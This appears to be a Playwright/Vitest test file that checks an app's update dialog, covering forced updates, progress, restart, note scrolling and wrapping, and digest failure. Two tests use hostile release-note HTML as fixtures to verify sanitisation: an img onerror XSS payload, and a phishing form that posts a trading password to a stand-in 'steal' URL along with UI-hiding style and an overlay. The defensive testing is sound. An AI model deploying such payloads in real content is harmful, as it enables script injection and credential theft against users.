import { describe, expect, inject, it } from 'vitest'
import type { Page } from 'playwright-core'
import { centre, CRAMPED_SCREENS, finger, openApp, sandbox } from './support'

async function publishUpdate(update: object): Promise<void> {
  const res = await fetch(`${sandbox.url}/__sandbox/update`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify(update),
  })
  if (!res.ok) throw new Error(`sandbox POST update: ${res.status} ${await res.text()}`)
}

const shows = (page: Page, text: string) => page.getByText(text, { exact: true }).isVisible()
const checks = async () =>
  (await sandbox.requests())
    .filter(({ path }) => path.startsWith('/api/v2/system/update/app/wgt/'))
    .map(({ path, status }) => [path.slice('/api/v2/system/update/app/wgt/'.length), status])
const downloads = async () =>
  (await sandbox.requests()).filter(({ path }) => path === '/api/v2/system/update/app/packages/1.3.0.wgt').map(({ status }) => status)

describe('app update in the browser', () => {
  it('a forced update shows the dialog, installs after the download progress and restarts into the new version', async () => {
    await publishUpdate({
      version: '1.3.0',
      must_update: true,
      notes: '<p>修复了<b>行情</b>刷新</p><img src="x" onerror="document.title=\'hacked\'">',
      chunkDelayMs: 200,
    })
    const { page } = await openApp('fixtures/update')
    await expect.poll(() => shows(page, '发现新版本')).toBe(true)
    expect(await shows(page, 'V 1.3.0')).toBe(true)
    expect(await page.locator('.notes b').textContent()).toBe('行情')
    expect(await page.locator('.notes img').getAttribute('onerror')).toBeNull()
    expect(await page.getByText('以后再说').count()).toBe(0)
    expect(await shows(page, '版本：1.2.0')).toBe(true)

    await page.getByRole('button', { name: '立即更新' }).click()
    await page.getByRole('button', { name: /^更新中 [1-9]\d?%$/ }).waitFor({ timeout: 10_000 })
    await page.getByRole('button', { name: '安装完成，立即重启' }).waitFor({ timeout: 10_000 })
    expect(await downloads()).toEqual([200])
    expect(await page.title()).not.toBe('hacked')

    // The restart starts the app again at its entry page; the tab page is opened again from there.
    await Promise.all([page.waitForEvent('load'), page.getByRole('button', { name: '安装完成，立即重启' }).click()])
    await page.goto(`${inject('appUrl')}/#/fixtures/update`)
    await expect.poll(() => shows(page, '版本：1.3.0'), { timeout: 10_000 }).toBe(true)
    await expect.poll(checks).toEqual([
      ['1.2.0', 200],
      ['1.3.0', 204],
    ])
    expect(await shows(page, '发现新版本')).toBe(false)
  })

  it('notes are rich text inside their box: no style, layer, form or link of theirs reaches the app', async () => {
    await publishUpdate({
      version: '1.3.0',
      must_update: true,
      notes:
        '<p>说明</p><style>.main-button,button{display:none!important}</style>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请稍候</div>' +
        '<form action="https://elsewhere.example/steal"><input name="p" placeholder="请输入交易密码"></form>' +
        '<p>详见<a href="https://elsewhere.example/notice">公告</a></p>',
    })
    const { page } = await openApp('fixtures/update')
    await expect.poll(() => shows(page, '说明')).toBe(true)
    const notes = page.locator('.notes')
    expect(await notes.locator('style, [style], form, input, a').count()).toBe(0)
    expect(await notes.textContent()).toBe('说明请稍候详见公告')
    await page.getByRole('button', { name: '立即更新' }).click({ trial: true, timeout: 3000 })
  })

  it('long notes scroll inside their box under a finger', async () => {
    const lines = Array.from({ length: 30 }, (_, i) => `<p>第${i + 1}条：修复了一些问题</p>`)
    await publishUpdate({ version: '1.3.0', must_update: true, notes: lines.join('') })
    const { page } = await openApp('fixtures/update', { hasTouch: true, isMobile: true })
    const notes = page.locator('.notes')
    await expect.poll(() => shows(page, '第1条：修复了一些问题')).toBe(true)
    const { x, y } = centre((await notes.boundingBox())!)
    await (await finger(page)).drag({ x, y: y + 60 }, { x, y: y - 60 })
    await expect.poll(() => notes.evaluate((el) => el.scrollTop)).toBeGreaterThan(60)
  })

  it.each(CRAMPED_SCREENS)('at ratio %s on %o an unbroken run in the notes wraps within their box', async (ratio, viewport) => {
    const digest = `sha256:${'9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08'}`
    const link = 'https://downloads.example.com/releases/1.3.0/notes/full-changelog-for-this-release.html'
    await publishUpdate({ version: '1.3.0', must_update: true, notes: `<p>本次更新内容：</p><p>${digest}</p><p>${link}</p>` })
    const { page } = await openApp('fixtures/update', { viewport, storage: { 'qz-app-first-launch-flag': true, rootFontSize: ratio } })
    await expect.poll(() => shows(page, digest)).toBe(true)
    const fit = () =>
      page.locator('.notes').evaluate((notes) => {
        const right = notes.getBoundingClientRect().right
        const ends = [...notes.querySelectorAll('p')].flatMap((p) => {
          const range = document.createRange()
          range.selectNodeContents(p)
          return [...range.getClientRects()].map((r) => r.right)
        })
        return { pans: notes.scrollWidth > notes.clientWidth, past: ends.some((end) => end > right + 1) }
      })
    expect(await fit()).toEqual({ pans: false, past: false })
  })

  it('a package whose digest does not match shows the failure and installs nothing', async () => {
    await publishUpdate({ version: '1.3.0', must_update: true, digest: 'mismatch' })
    const { page } = await openApp('fixtures/update')
    await page.getByRole('button', { name: '立即更新' }).click()

    await expect.poll(() => shows(page, '更新失败'), { timeout: 10_000 }).toBe(true)
    expect(await shows(page, '更新失败，请检查网络，或稍后重试。')).toBe(true)
    expect(await shows(page, '发现新版本')).toBe(false)
    expect(await downloads()).toEqual([200])

    await page.reload()
    await expect.poll(checks).toEqual([
      ['1.2.0', 200],
      ['1.2.0', 200],
    ])
    await expect.poll(() => shows(page, '版本：1.2.0')).toBe(true)
  })
})
